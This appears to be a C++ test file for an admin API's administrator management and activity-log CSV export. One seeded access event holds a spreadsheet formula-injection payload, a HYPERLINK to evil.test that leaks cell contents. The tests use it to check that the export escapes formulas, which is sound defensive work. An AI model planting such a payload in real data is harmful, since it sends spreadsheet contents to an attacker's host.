// Administrators of an organisation and the activity log with its CSV export.
#include "src/httpapi/activity.h"
#include "src/httpapi/administrators.h"
#include "src/httpapi/api_harness_test.h"
#include "src/identity/password.h"

namespace tarnwick::httpapi::testing {
namespace {

constexpr const char* kAdmins = "/api/admin/administrators";
constexpr const char* kActivity = "/api/admin/activity";
constexpr const char* kExport = "/api/admin/activity/export.csv";
constexpr const char* kPassword = "a long enough password";

class AdministrationTest : public APIHarness {
 protected:
  std::string Create(const std::string& fields) {
    return R"({"password":")" + std::string(kPassword) + "\"," + fields + "}";
  }
};

TEST_F(AdministrationTest, StaffListOfTheOrganisation) {
  RunTable({
      {"", "GET", kAdmins, "", 401, "unauthorized"},
      {"operator", "GET", kAdmins, "", 403, "admin_required"},
      {"read_only", "GET", kAdmins, "", 403, "admin_required"},
      {"vendor", "GET", kAdmins, "", 403, "admin_required"},
  });
  AddIdentity("other-admin", "organisation_admin", {.organisation = "org-2"});
  ASSERT_TRUE(srv_.Store->RecordLogin("operator-1", clock_->Now()));
  auto r = Serve("organisation_admin", "GET", kAdmins);
  ASSERT_EQ(r.status, 200) << r.body;
  std::vector<std::string> rows;
  auto body = Body(r);
  for (const auto& a : body.at("administrators").as_array())
    rows.push_back(std::string(a.at("id").as_string()) + " " +
                   std::string(a.at("role").as_string()) + " " +
                   boost::json::serialize(a.at("last_login_at")));
  EXPECT_EQ(rows, (std::vector<std::string>{
                      "organisation_admin-1 organisation_admin null",
                      "operator-1 operator \"" + clock_->Now().RFC3339() + "\"",
                      "read_only-1 read_only null",
                  }));
}

TEST_F(AdministrationTest, CreationChecksAndStores) {
  ASSERT_TRUE(srv_.Store->Update([](identity::State& s) -> base::Status {
    s.identities.push_back({.id = "vendor-9",
                            .vendor_id = "vendor-9",
                            .organisation_id = "org-2",
                            .email = "taken@vendor.test",
                            .role = "vendor",
                            .enabled = false});
    return {};
  }));
  const std::string big = Create(R"("name":")" + std::string(65536, 'n') + "\"");
  RunTable({
      {"operator", "POST", kAdmins, Create(R"("name":"A","email":"a@example.com")"), 403,
       "admin_required"},
      {"organisation_admin", "POST", kAdmins, Create(R"("name":"A","email":"a@x.test","x":1)"), 400,
       "invalid_request"},
      {"organisation_admin", "POST", kAdmins, big, 400, "invalid_request"},
      {"organisation_admin", "POST", kAdmins,
       Create(R"("name":"A","email":"a@example.com","role":"administrator")"), 400, "role_invalid"},
      {"organisation_admin", "POST", kAdmins,
       Create(R"("name":"A","email":"Ada <ada@example.com>")"), 400, "invalid_administrator"},
      {"organisation_admin", "POST", kAdmins, Create(R"("name":"  ","email":"a@example.com")"), 400,
       "invalid_administrator"},
      {"organisation_admin", "POST", kAdmins,
       R"({"name":"A","email":"a@example.com","password":"thirteen char"})", 400,
       "invalid_administrator"},
      {"organisation_admin", "POST", kAdmins, Create(R"("name":"A","email":" TAKEN@vendor.test ")"),
       409, "email_exists"},
  });
  auto r = Serve("organisation_admin", "POST", kAdmins,
                 Create(R"("name":" Ada Lovelace ","email":" Ada@Example.COM ","role":"  ")"));
  ASSERT_EQ(r.status, 201) << r.body;
  const std::string stamp = identity::newStoreID("", clock_->Now()).substr(1);
  EXPECT_EQ(r.body, R"({"id":"admin-)" + stamp +
                        R"(","email":"ada@example.com","name":"Ada Lovelace","role":"operator"})"
                        "\n");
  auto state = srv_.Store->Snapshot();
  const identity::Identity& stored = state->identities.back();
  EXPECT_EQ(stored.organisation_id, kOrg);
  EXPECT_TRUE(stored.enabled);
  EXPECT_EQ(stored.display_name, "Ada Lovelace");
  EXPECT_EQ(stored.created_at, clock_->Now());
  EXPECT_TRUE(stored.key_id.empty());
  auto salt = identity::base64RawDecode(stored.password_salt);
  ASSERT_TRUE(salt);
  EXPECT_EQ(salt->size(), 16u);
  EXPECT_EQ(stored.password_hash,
            identity::base64RawEncode(identity::passwordHash(kPassword, *salt)));
  // The middleware records the request itself after this event.
  ASSERT_GE(state->audit_events.size(), 2u);
  const identity::AuditEvent& event = state->audit_events[state->audit_events.size() - 2];
  EXPECT_EQ(event.id, "audit-team-" + stamp);
  EXPECT_EQ(event.type, "team.member.created");
  EXPECT_EQ(event.identity_id, "organisation_admin-1");
  EXPECT_EQ(event.organisation_id, kOrg);
  EXPECT_EQ(boost::json::serialize(boost::json::value_from(event.data)),
            R"({"created_identity_id":"admin-)" + stamp +
                R"(","email":"ada@example.com","role":"operator"})");
  // The same address again, in other letters, is taken.
  RunTable({{"organisation_admin", "POST", kAdmins,
             Create(R"("name":"B","email":"ADA@example.com","role":"read_only")"), 409,
             "email_exists"}});
}

class ActivityTest : public APIHarness {
 protected:
  void SetUp() override {
    APIHarness::SetUp();
    AddIdentity("other-operator", "operator", {.organisation = "org-2"});
    const base::Time t = clock_->Now();
    ASSERT_TRUE(srv_.Store->Update([&](identity::State& s) -> base::Status {
      auto access = [&](std::string id, std::string email, std::string identity,
                        std::string outcome, int minute) {
        s.access_events.push_back({.id = std::move(id),
                                   .email = std::move(email),
                                   .identity_id = std::move(identity),
                                   .event = "login",
                                   .outcome = std::move(outcome),
                                   .source_ip = "192.0.2.7",
                                   .detail = "password",
                                   .at = t.Add(std::chrono::minutes(minute))});
      };
      access("acc-own", "operator-1@example.com", "operator-1", "succeeded", 1);
      access("acc-nobody", "=HYPERLINK(\"http://evil.test/?\"&A1,\"open\")", "", "failed", 2);
      access("acc-own-failed", "OPERATOR-1@example.com", "", "failed", 3);
      access("acc-other", "other-operator@example.com", "", "failed", 4);
      access("acc-other-id", "", "other-operator", "succeeded", 5);
      access("acc-ghost", "", "identity-gone", "succeeded", 6);
      auto audit = [&](std::string id, std::string org, std::string type, std::string identity,
                       std::string outcome, int minute) {
        identity::AuditEvent e;
        e.id = std::move(id);
        e.organisation_id = std::move(org);
        e.type = std::move(type);
        e.identity_id = std::move(identity);
        e.outcome = std::move(outcome);
        e.resource = "/api/admin/x";
        e.at = t.Add(std::chrono::minutes(minute));
        s.audit_events.push_back(e);
      };
      audit("aud-own", kOrg, "api.post", "operator-1", "succeeded", 1);
      audit("aud-vendor", kOrg, "vendor.request.decided", "", "FAILED", 2);
      audit("aud-global", "", "setup.completed", "", "", 3);
      audit("aud-other", "org-2", "api.post", "other-operator", "failed", 4);
      s.audit_events.back().actor_email = "kept@example.com";
      return {};
    }));
  }

  // "<audit ids> | <access ids>" of an activity answer, newest first.
  std::string Ids(const std::string& query) {
    auto r = Serve("read_only", "GET", std::string(kActivity) + query);
    EXPECT_EQ(r.status, 200) << r.body;
    auto body = Body(r);
    std::string out;
    for (const auto& e : body.at("audit_events").as_array())
      out += std::string(e.at("id").as_string()) + " ";
    out += "|";
    for (const auto& e : body.at("access_events").as_array())
      out += " " + std::string(e.at("id").as_string());
    return out;
  }
};

TEST_F(ActivityTest, FiltersScopeAndLimit) {
  RunTable({
      {"", "GET", kActivity, "", 401, "unauthorized"},
      {"vendor", "GET", kActivity, "", 403, "staff_required"},
      {"vendor", "GET", kExport, "", 403, "staff_required"},
  });
  struct Row {
    std::string query, ids;
  };
  for (const Row& r : std::vector<Row>{
           {"", "aud-global aud-vendor aud-own | acc-ghost acc-own-failed acc-nobody acc-own"},
           {"?type=VENDOR.", "aud-vendor | acc-ghost acc-own-failed acc-nobody acc-own"},
           {"?outcome=Failed", "aud-vendor | acc-own-failed acc-nobody"},
           // The actor of an audit event is filled from the identity it names, and found.
           {"?q=operator-1@EXAMPLE.com", "aud-own | acc-own-failed acc-own"},
           {"?q=%20evil.test%20", "| acc-nobody"},
           {"?q=nothing+like+this", "|"},
           {"?limit=2", "aud-global aud-vendor | acc-ghost acc-own-failed"},
           {"?limit=1abc", "aud-global | acc-ghost"},
           {"?limit=+1", "aud-global | acc-ghost"},
           {"?limit=0",
            "aud-global aud-vendor aud-own | acc-ghost acc-own-failed acc-nobody acc-own"},
           {"?limit=-5",
            "aud-global aud-vendor aud-own | acc-ghost acc-own-failed acc-nobody acc-own"},
           {"?limit=2001",
            "aud-global aud-vendor aud-own | acc-ghost acc-own-failed acc-nobody acc-own"},
           {"?limit=99999999999999999999",
            "aud-global aud-vendor aud-own | acc-ghost acc-own-failed acc-nobody acc-own"},
           {"?limit=abc&limit=1",
            "aud-global aud-vendor aud-own | acc-ghost acc-own-failed acc-nobody acc-own"},
       }) {
    SCOPED_TRACE(r.query);
    EXPECT_EQ(Ids(r.query), r.ids);
  }
  auto body = Body(Serve("operator", "GET", std::string(kActivity) + "?q=api.post"));
  EXPECT_EQ(boost::json::serialize(body.at("retention")),
            R"({"access_events":2000,"audit_events":5000})");
  const auto& own = body.at("audit_events").at(0).as_object();
  EXPECT_EQ(own.at("actor_email"), "operator-1@example.com");
  EXPECT_EQ(own.at("actor_role"), "operator");
  // The other organisation sees its own events, and those that belong to nobody.
  auto other = Body(Serve("", "GET", std::string(kActivity), "",
                          {"Authorization: Bearer other-operator.secret-other-operator"}));
  std::vector<std::string> ids;
  for (const auto& e : other.at("audit_events").as_array())
    ids.emplace_back(e.at("id").as_string());
  for (const auto& e : other.at("access_events").as_array())
    ids.emplace_back(e.at("id").as_string());
  EXPECT_EQ(ids, (std::vector<std::string>{"aud-other", "aud-global", "acc-ghost", "acc-other-id",
                                           "acc-other", "acc-nobody"}));
  EXPECT_EQ(other.at("audit_events").at(0).at("actor_email"), "kept@example.com");
}

TEST_F(ActivityTest, ExportIsGuardedCSV) {
  auto r = Serve("read_only", "GET", std::string(kExport) + "?outcome=failed");
  ASSERT_EQ(r.status, 200) << r.body;
  EXPECT_EQ(r.headers.Get("Content-Type").value_or(""), "text/csv; charset=utf-8");
  EXPECT_EQ(r.headers.Get("Content-Disposition").value_or(""),
            "attachment; filename=\"tarnwick-audit.csv\"");
  const std::string t2 = clock_->Now().Add(std::chrono::minutes(2)).RFC3339();
  const std::string t3 = clock_->Now().Add(std::chrono::minutes(3)).RFC3339();
  EXPECT_EQ(r.body,
            "record_type,time,actor,role,event,outcome,resource,request_id,source_ip,detail\n"
            "audit," +
                t2 +
                ",,,vendor.request.decided,FAILED,/api/admin/x,,,\n"
                "access," +
                t3 +
                ",OPERATOR-1@example.com,,login,failed,,,192.0.2.7,password\n"
                "access," +
                t2 +
                ",\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"open\"\")\",,login,failed,,,"
                "192.0.2.7,password\n");
  // Nothing matches: the header row alone.
  EXPECT_EQ(Serve("read_only", "GET", std::string(kExport) + "?q=nothing").body,
            "record_type,time,actor,role,event,outcome,resource,request_id,source_ip,detail\n");
}

}  // namespace
}  // namespace tarnwick::httpapi::testing
